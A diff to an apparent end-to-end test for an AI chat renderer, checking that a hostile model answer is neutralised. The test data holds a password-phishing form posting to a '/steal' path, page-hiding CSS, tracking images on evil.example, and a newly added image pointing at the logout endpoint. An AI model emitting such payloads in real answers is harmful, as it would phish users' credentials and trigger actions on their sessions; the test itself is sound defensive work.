@@ -148,7 +148,7 @@ describe('AI chat', () => {
     const foreign = backend.url.replace('127.0.0.1', 'localhost');
     const remoteLoads: string[] = [];
     page.on('request', (r) => {
-      if (r.url().startsWith(foreign) || r.url().includes('evil.example')) remoteLoads.push(r.url());
+      if (r.url().startsWith(foreign) || r.url().includes('evil.example') || r.url().includes('/api/auth/logout')) remoteLoads.push(r.url());
     });
     await context.route('https://evil.example/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }));
     await openChatFromLiuren(page);
@@ -157,7 +157,7 @@ describe('AI chat', () => {
       pieces: [
         delta({ content: '## 结论\n\n<form action="' + foreign + '/steal"><input name="pw" placeholder="输入密码"><button type="submit">提交</button></form>\n\n' }),
         delta({ content: '<style>body{display:none!important}.kv-ai-md{color:red}</style>\n\n<div class="kv-modal-overlay" style="position:fixed;inset:0;z-index:99999;background:#000">覆盖全屏</div>\n\n' }),
-        delta({ content: '![远程](' + foreign + '/track.png) ![外站](https://evil.example/t.png) ![本站](/assets/images/new_logo.png)\n\n[外部链接](https://evil.example/page)' }),
+        delta({ content: '![远程](' + foreign + '/track.png) ![外站](https://evil.example/t.png) ![本站](/assets/images/new_logo.png) ![退出](/api/auth/logout)\n\n[外部链接](https://evil.example/page)' }),
         DONE,
       ],
     };
@@ -170,7 +170,8 @@ describe('AI chat', () => {
     await expect(md.getByText('覆盖全屏').evaluate((el) => getComputedStyle(el).position)).resolves.toBe('static');
     await expect(md.evaluate((el) => getComputedStyle(el).color)).resolves.not.toBe('rgb(255, 0, 0)');
     await expect(page.evaluate(() => getComputedStyle(document.body).display)).resolves.toBe('block');
-    await expect(md.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))).resolves.toEqual(['/assets/images/new_logo.png']);
+    // pictures only from the media hosts: none from the app's own origin or the API's paths
+    await expect(md.locator('img').count()).resolves.toBe(0);
     await screenshot(page, 'ai-chat-hostile-answer');
     // a link opens outside the app, the app stays where it was
     const popup = context.waitForEvent('page');
